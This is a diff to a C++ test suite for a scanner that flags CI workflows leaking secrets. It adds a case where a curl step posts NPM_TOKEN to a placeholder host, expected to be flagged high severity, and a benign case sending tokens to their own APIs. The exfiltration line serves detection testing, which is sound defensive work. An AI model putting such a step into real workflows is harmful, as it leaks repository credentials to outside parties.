@@ -313,6 +313,17 @@ TEST_F(PublishedFormsTest, WorkflowSendsSecretsOut) {
           "        env:\r\n"
           "          CONTENTS: ${{ toJSON(secrets) }}\r\n"),
        "ci_workflow", Severity::kHigh},
+      {"a secret in the body after a token presented in the Authorization header",
+       at("      - run: curl -H \"Authorization: Bearer ${{ secrets.GITHUB_TOKEN }}\" -d "
+          "\"t=${{ secrets.NPM_TOKEN }}\" https://x.example.test/c\n"),
+       "ci_workflow", Severity::kHigh},
+      {"a token presented to the API it is for in the Authorization header",
+       at("      - run: |\n"
+          "          curl -sS -H \"Authorization: Bearer ${{ secrets.GITHUB_TOKEN }}\" \\\n"
+          "            https://api.github.com/repos/o/r/releases\n"
+          "          curl --header 'authorization: token ${{ secrets.DEPLOY_TOKEN }}' "
+          "https://deploy.example.test/hook\n"),
+       "ci_workflow", std::nullopt},
       {"a token handed to npm publish through env",
        at("      - run: npm publish\n"
           "        env:\n"
